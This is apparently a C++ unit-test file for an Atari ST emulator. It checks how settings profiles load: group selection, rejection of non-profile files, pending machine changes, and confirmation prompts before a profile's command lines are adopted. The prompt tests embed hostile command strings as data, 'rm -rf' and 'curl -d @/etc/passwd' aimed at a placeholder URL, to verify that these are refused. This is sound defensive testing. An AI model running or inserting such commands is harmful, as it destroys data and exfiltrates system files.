// Profiles: the groups a profile applies, the command lines it can only offer, files that are
// no profile, and the machine it names turned into changes for the next cold reset.
#include "settings_fixture.h"

#include <sys/stat.h>

#include <algorithm>
#include <utility>
#include <vector>

#include "../app/dialog_fixture.h"
#include "app/mainwin.h"
#include "app/xgui.h"
#include "dialogs/diskman.h"
#include "dialogs/joyconfig.h"
#include "dialogs/patches.h"
#include "input/input_frame.h"
#include "input/keytable.h"
#include "input/paste.h"
#include "input/stports.h"
#include "machine/emudetect.h"
#include "machine/mfp.h"
#include "machine/run.h"
#include "machine/snapshot_front.h"
#include "machine/tos.h"
#include "settings/optionbox.h"
#include "settings/options_paths.h"
#include "settings/profile_sections.h"
#include "sound/internal_speaker.h"
#include "storage/fdc.h"
#include "storage/gemdos.h"
#include "sound/sound_output.h"
#include "toolkit/alert.h"
#include "toolkit/qvk.h"
#include "video/display.h"
#include "video/osd.h"

namespace {

// One setting of a group, set to one of two values and told apart by them.
struct Probe {
  // A PSEC_ ID, matched against the ID column of ProfileSection when apply_only decides which rows
  // the profile applies.
  int group;
  // put(true) sets the value that goes into the profile, put(false) the one in force just before a
  // load. The lambdas capture nothing, as a plain function pointer requires, so a probe can reach
  // its setting only through a global.
  void (*put)(bool a);
  bool (*is_a)();
};

// Each row needs a group and a variable of its own, because all rows are checked after every load:
// two rows sharing either would upset the one-group-at-a-time comparison. A group without a row
// here is not checked by the probes.
const Probe kProbes[] = {
    {PSEC_SNAP, [](bool a) { StateHist[0] = a ? "/a.sts" : "/b.sts"; }, [] { return StateHist[0] == "/a.sts"; }},
    {PSEC_PASTE, [](bool a) { PasteSpeed = a ? 3 : 5; }, [] { return PasteSpeed == 3; }},
    {PSEC_MACHINETOS, [](bool a) { KeyboardLangID = a ? KEYLANG_GERMAN : KEYLANG_US; },
     [] { return KeyboardLangID == KEYLANG_GERMAN; }},
    {PSEC_MACRO, [](bool a) { OptionBox.MacroSel = a ? "/a.stmac" : "/b.stmac"; },
     [] { return OptionBox.MacroSel == "/a.stmac"; }},
    {PSEC_PORTS, [](bool a) { MIDI_in_speed = a ? 50 : 90; }, [] { return MIDI_in_speed == 50; }},
    {PSEC_GENERAL, [](bool a) { run_speed_ticks_per_second = a ? 500 : 1500; },
     [] { return run_speed_ticks_per_second == 500; }},
    {PSEC_SOUND, [](bool a) { MaxVolume = a ? 1000 : 2000; }, [] { return MaxVolume == 1000; }},
    {PSEC_DISPFULL, [](bool a) { frameskip = a ? 2 : 3; }, [] { return frameskip == 2; }},
    {PSEC_STARTUP, [](bool a) { AutoSnapShotName = a ? "a" : "b"; }, [] { return AutoSnapShotName == "a"; }},
    {PSEC_POSSIZE, [](bool a) { Disp.GoToFullscreenOnRun = a; }, [] { return Disp.GoToFullscreenOnRun != 0; }},
    {PSEC_OSD, [](bool a) { osd_show_plasma = a ? 2 : 10; }, [] { return osd_show_plasma == 2; }},
    {PSEC_JOY, [](bool a) { mouse_speed = a ? 4 : 16; }, [] { return mouse_speed == 4; }},
    {PSEC_PCJOY, [](bool a) { JoyConfig.PCJoyEdit = a ? 1 : 2; }, [] { return JoyConfig.PCJoyEdit == 1; }},
    {PSEC_PATCH, [](bool a) { PatchesBox.SelPatch = a ? "A Patch" : "B Patch"; },
     [] { return PatchesBox.SelPatch == "A Patch"; }},
    {PSEC_DISKEMU, [](bool a) { floppy_instant_sector_access = a; }, [] { return floppy_instant_sector_access; }},
    {PSEC_DISKGUI, [](bool a) { DiskMan.HideBroken = a; }, [] { return DiskMan.HideBroken; }},
    {PSEC_HARDDRIVES, [](bool a) { vemrdos_boot_drive = a ? 3 : 4; }, [] { return vemrdos_boot_drive == 3; }},
};

// Adds to the settings fixture what its baseline file is not relied on to restore: the command
// lines and the changes waiting in OptionBox.
class ProfileTest : public SettingsTest {
protected:
  // The global command lines as they stood before the test. A question answered with Yes replaces
  // one of them, so TearDown writes all five back.
  EasyStr comlines[5];
  void SetUp() override {
    SettingsTest::SetUp();
    // Set after the base SetUp has saved baseline.ini, so the baseline cannot pick up this path.
    internal_speaker_device = "/dev/null";
    for (int i = 0; i < 5; i++) comlines[i] = Comlines[i];
  }
  void TearDown() override {
    for (int i = 0; i < 5; i++) Comlines[i] = comlines[i];
    // -1 and an empty ROM name mean that nothing is pending. Left as they are, the values of one
    // test would still be waiting for a reset in the next.
    OptionBox.NewMemConf0 = OptionBox.NewMemConf1 = OptionBox.NewMonitorSel = -1;
    OptionBox.NewROMFile = "";
    SettingsTest::TearDown();
  }
  // A profile of the settings now in memory, as the Profiles page saves one.
  std::string save_profile(const std::string &name = "profile.ini") {
    std::string path = dir / name;
    // Callers reuse the name profile.ini, so the old file goes first. Otherwise keys that an
    // earlier call wrote into it could carry over into this profile.
    unlink(path.c_str());
    SaveAllDialogData(false, path.c_str(), nullptr);
    return path;
  }
  // The groups the profile applies: every other one is marked as left out.
  void apply_only(const std::string &path, std::initializer_list<int> groups) {
    // The table ends at the row whose Name is null. Every row is written, applied or not, so a
    // second call on the same file fully replaces the choice of the first.
    for (const ProfileSectionData *row = ProfileSection; row->Name; row++) {
      bool applied = std::find(groups.begin(), groups.end(), row->ID) != groups.end();
      // 8192 marks a group as applied and 4096 as left out. With {PSEC_SOUND}, the row with that
      // ID gets 8192 and all the others 4096.
      WriteCSFStr("ProfileSections", row->Name, applied ? "8192" : "4096", path.c_str());
    }
  }
  // A profile of the settings in memory with these keys of its [Machine] section changed.
  std::string machine_profile(const std::vector<std::pair<const char *, const char *>> &machine) {
    std::string path = save_profile();
    // Keys not listed keep what save_profile wrote, so an empty list gives a profile that names
    // exactly the running machine.
    for (const auto &[key, value] : machine) WriteCSFStr("Machine", key, value, path.c_str());
    return path;
  }
};

}  // namespace

TEST_F(ProfileTest, ALoadedProfileChangesExactlyTheGroupsItApplies) {
  // The profile is saved with every probe at its true value. Each later load starts from the false
  // values, so a true value found afterwards can only have come from the file.
  for (const Probe &p : kProbes) p.put(true);
  std::string path = save_profile();
  for (const Probe &group : kProbes) {
    for (const Probe &p : kProbes) p.put(false);
    apply_only(path, {group.group});
    ASSERT_TRUE(OptionBox.LoadProfile(path.c_str()));
    for (const Probe &p : kProbes) {
      // Checks both directions at once: the chosen group must have changed and the other sixteen
      // must not. Over the outer loop that makes 17 loads and 289 comparisons.
      EXPECT_EQ(p.is_a(), p.group == group.group)
          << ProfileSectionGetStrFromID(p.group).c_str() << " after loading with only "
          << ProfileSectionGetStrFromID(group.group).c_str();
    }
  }
  // A profile that names none of its groups applies all of them; one that leaves out all,
  // none.
  for (bool all : {true, false}) {
    for (const Probe &p : kProbes) p.put(false);
    if (all) {
      std::string text = TempDir::Read(path);
      // Cuts the text from the section heading to the end of the file, so anything after the
      // heading is lost too. The next pass puts the section back through apply_only.
      dir.Write("profile.ini", text.substr(0, text.find("[ProfileSections]")));
    } else {
      apply_only(path, {});
    }
    ASSERT_TRUE(OptionBox.LoadProfile(path.c_str()));
    for (const Probe &p : kProbes) EXPECT_EQ(p.is_a(), all) << ProfileSectionGetStrFromID(p.group).c_str();
  }
  // Loading is not saving: the profile's groups stay as the file had them.
  EXPECT_NE(TempDir::Read(path).find("Sound=4096"), std::string::npos);
}

TEST_F(ProfileTest, AFileThatIsNoProfileChangesNothing) {
  mkdir((dir / "folder.ini").c_str(), 0755);
  // The literal is split after \x7f because E is a hex digit: written in one piece, the escape
  // would run on into the letters.
  std::string binary = "\x7f" "ELF\x02\x01\x01";
  // The length of 10 is passed explicitly because the bytes begin with NUL. Without it the string
  // constructor would stop there and add nothing.
  binary += std::string("\0\0\xff[Mai\x01=\n", 10) + std::string(3000, '\x90');
  struct Case {
    const char *what;
    std::string path;
  } const cases[] = {
      {"missing", dir / "missing.ini"},
      {"a folder", dir / "folder.ini"},
      {"empty", dir.Write("empty.ini", "")},
      {"text without settings", dir.Write("notes.ini", "Remember: the profile goes here.\n")},
      {"a program", dir.Write("program.ini", binary)},
  };
  PasteSpeed = 5;
  // The whole settings text serves as the reference, so a change to any saved setting shows up,
  // not just one to PasteSpeed.
  std::string before = saved("before.ini");
  for (const Case &c : cases) {
    std::string content = TempDir::Read(c.path);
    testing::internal::CaptureStdout();
    EXPECT_FALSE(OptionBox.LoadProfile(c.path.c_str())) << c.what;
    // Capturing ends before the message is examined, so that output from later checks is not
    // swallowed. Each case starts a capture of its own.
    std::string said = testing::internal::GetCapturedStdout();
    EXPECT_NE(said.find("Cannot Load Profile: The profile " + c.path), std::string::npos) << said;
    EXPECT_EQ(saved("after.ini"), before) << c.what;
    EXPECT_EQ(TempDir::Read(c.path), content) << c.what;
  }
  struct stat st;
  // stat fails for a path that does not exist, so a nonzero result shows that the refused load did
  // not create the file.
  EXPECT_NE(stat((dir / "missing.ini").c_str(), &st), 0);
}

TEST_F(ProfileTest, TheMachineItNamesWaitsForTheNextColdReset) {
  // The running machine for all the cases: this TOS, a colour monitor, no extended monitor, and
  // the two 512 banks made by the base SetUp. No case may alter it, so it is set only once.
  ROMFile = "/roms/TOS206.IMG";
  mfp_gpip_no_interrupt |= 0x80;  // colour
  extended_monitor = 0;
  TOptionBox &o = OptionBox;
  struct Case {
    const char *what;
    std::vector<std::pair<const char *, const char *>> machine;  // the profile's [Machine] keys
    // -1 stands for no pending change. A choice of 2 and 3 survives a profile asking for 4 and 4,
    // while a pending 1 and 1 is cleared to -1 when the profile names the running memory.
    int mem0, mem1, monitor;  // pending before the load
    int want_mem0, want_mem1, want_monitor;
    const char *want_rom;
  } const cases[] = {
      {"the running machine", {}, -1, -1, -1, -1, -1, -1, ""},
      {"the running TOS in another case", {{"ROM_File", "/ROMS/tos206.img"}}, -1, -1, -1, -1, -1, -1, ""},
      {"another TOS", {{"ROM_File", "/roms/tos104.img"}}, -1, -1, -1, -1, -1, -1, "/roms/tos104.img"},
      {"more memory", {{"Mem_Bank_1", "2"}, {"Mem_Bank_2", "2"}}, -1, -1, -1, 2, 2, -1, ""},
      {"a memory change already chosen stays", {{"Mem_Bank_1", "4"}, {"Mem_Bank_2", "4"}}, 2, 3, -1, 2, 3, -1, ""},
      {"a memory change to the running memory goes", {}, 1, 1, -1, -1, -1, -1, ""},
      {"a memory code out of range", {{"Mem_Bank_1", "-99999"}, {"Mem_Bank_2", "9"}}, -1, -1, -1, -1, -1, -1, ""},
      {"monochrome", {{"Colour_Monitor", "0"}}, -1, -1, -1, -1, -1, 1, ""},
      {"an extended monitor of the table",
       {{"ExMon", "1"}, {"ExMonWidth", "1024"}, {"ExMonHeight", "768"}, {"ExMonPlanes", "4"}}, -1, -1, -1, -1, -1, 10, ""},
      {"an extended monitor of another size", {{"ExMon", "1"}, {"ExMonWidth", "1000"}, {"ExMonHeight", "700"}},
       -1, -1, -1, -1, -1, 2, ""},
      {"a monitor change already chosen stays", {{"Colour_Monitor", "0"}}, -1, -1, 5, -1, -1, 5, ""},
      {"a monitor change to the running monitor goes", {}, -1, -1, 0, -1, -1, -1, ""},
  };
  for (const Case &c : cases) {
    // Every case sets all the pending fields again, since the load before it may have left changes
    // waiting.
    o.NewMemConf0 = c.mem0, o.NewMemConf1 = c.mem1, o.NewMonitorSel = c.monitor;
    o.NewROMFile = "";
    std::string path = machine_profile(c.machine);
    ASSERT_TRUE(o.LoadProfile(path.c_str())) << c.what;
    EXPECT_EQ(o.NewMemConf0, c.want_mem0) << c.what;
    EXPECT_EQ(o.NewMemConf1, c.want_mem1) << c.what;
    EXPECT_EQ(o.NewMonitorSel, c.want_monitor) << c.what;
    EXPECT_STREQ(o.NewROMFile, c.want_rom) << c.what;
    // One pending part is enough to need a reset. Monochrome expects monitor 1 and so true; the
    // out-of-range memory codes leave everything at -1 with no ROM, and so false. Testing mem0
    // alone is enough because the table's two expected memory codes are always both set or both
    // -1.
    EXPECT_EQ(o.NeedReset(), c.want_mem0 >= 0 || c.want_monitor >= 0 || *c.want_rom) << c.what;
    // Nothing of the machine changed yet: a profile never sets the monitor directly.
    EXPECT_TRUE(mfp_colour_monitor()) << c.what;
    EXPECT_EQ(extended_monitor, 0) << c.what;
    EXPECT_STREQ(ROMFile, "/roms/TOS206.IMG") << c.what;
  }
}

// Without a display the question goes to standard output and the answer is No.
TEST_F(ProfileTest, CommandLinesFromAProfileAreNeverTakenUnasked) {
  std::string path = save_profile();
  // The number in the key is the index into Comlines, so Path0 is compared with Comlines[0] below.
  WriteCSFStr("Paths", "Path0", "rm -rf \"[URL]\"", path.c_str());
  EasyStr before = Comlines[0];
  testing::internal::CaptureStdout();
  // The load still succeeds: refusing a command line does not make the profile as a whole fail.
  ASSERT_TRUE(OptionBox.LoadProfile(path.c_str()));
  std::string said = testing::internal::GetCapturedStdout();
  EXPECT_STREQ(Comlines[0], before);
  EXPECT_NE(said.find("rm -rf \"[URL]\""), std::string::npos) << said;
  EXPECT_NE(said.find(path), std::string::npos) << said;
}

namespace {

// The text of each question asked.
std::vector<std::string> questions;

// Runs the same loads with a display open, so the questions appear as alerts and scripted clicks
// answer them.
class ProfileQuestionTest : public ProfileTest {
protected:
  GuiSession gui;
  void SetUp() override {
    ProfileTest::SetUp();
    // A skip in SetUp leaves out the test body but not TearDown, which therefore also runs when
    // the display never opened.
    if (!gui.open()) GTEST_SKIP() << "no X server: DISPLAY cannot be opened and Xvfb could not be started";
  }
  // Answers the questions to come with their button 0 (Yes) or 1 (No), in turn.
  void answer(std::initializer_list<int> presses) {
    questions.clear();
    script_steps({});
    for (int press : presses) {
      script_steps_add([] {});
      script_steps_add([] {});
      // Each answer takes three steps, two empty ones and this one, so answer({1, 0}) queues six.
      // The steps run later, inside LoadProfile, so press is captured by value: the loop variable
      // is gone by then.
      script_steps_add([this, press] {
        // The text is stored before the click, because the click dismisses the alert it is read
        // from.
        questions.push_back(alert.text.text.c_str());
        gui.xs.click(alert.buttons[press].win, 5, 5);
      });
    }
  }
  void TearDown() override {
    // Steps not yet run hold a pointer to this fixture, so they are dropped before the display
    // closes and the fixture goes away.
    clear_steps();
    gui.close();
    ProfileTest::TearDown();
  }
};

}  // namespace

TEST_F(ProfileQuestionTest, EachCommandLineIsAskedForWithTheCommandShown) {
  std::string path = save_profile();
  WriteCSFStr("Paths", "Path0", "curl -d @/etc/passwd \"[URL]\"", path.c_str());
  WriteCSFStr("Paths", "Path3", "thunar \"[PATH]\"", path.c_str());
  EasyStr web = Comlines[0];
  // No to the first question and Yes to the second. This relies on Path0 being asked about before
  // Path3.
  answer({1, 0});
  ASSERT_TRUE(OptionBox.LoadProfile(path.c_str()));
  // Only two questions are expected, as the other command lines in the profile are those already
  // in memory. The assertion also guards the indexing that follows.
  ASSERT_EQ(questions.size(), 2u);
  EXPECT_NE(questions[0].find("curl -d @/etc/passwd \"[URL]\""), std::string::npos) << questions[0];
  EXPECT_NE(questions[0].find("web browser"), std::string::npos) << questions[0];
  EXPECT_NE(questions[1].find("thunar \"[PATH]\""), std::string::npos) << questions[1];
  EXPECT_STREQ(Comlines[0], web);
  EXPECT_STREQ(Comlines[3], "thunar \"[PATH]\"");
  // Loaded again: only the command line refused is asked for again.
  answer({1});
  ASSERT_TRUE(OptionBox.LoadProfile(path.c_str()));
  // Path3 now equals the Comlines[3] accepted the first time, so it raises no question. Path0
  // still differs, because the refusal left Comlines[0] alone.
  ASSERT_EQ(questions.size(), 1u);
  EXPECT_NE(questions[0].find("curl"), std::string::npos) << questions[0];
}
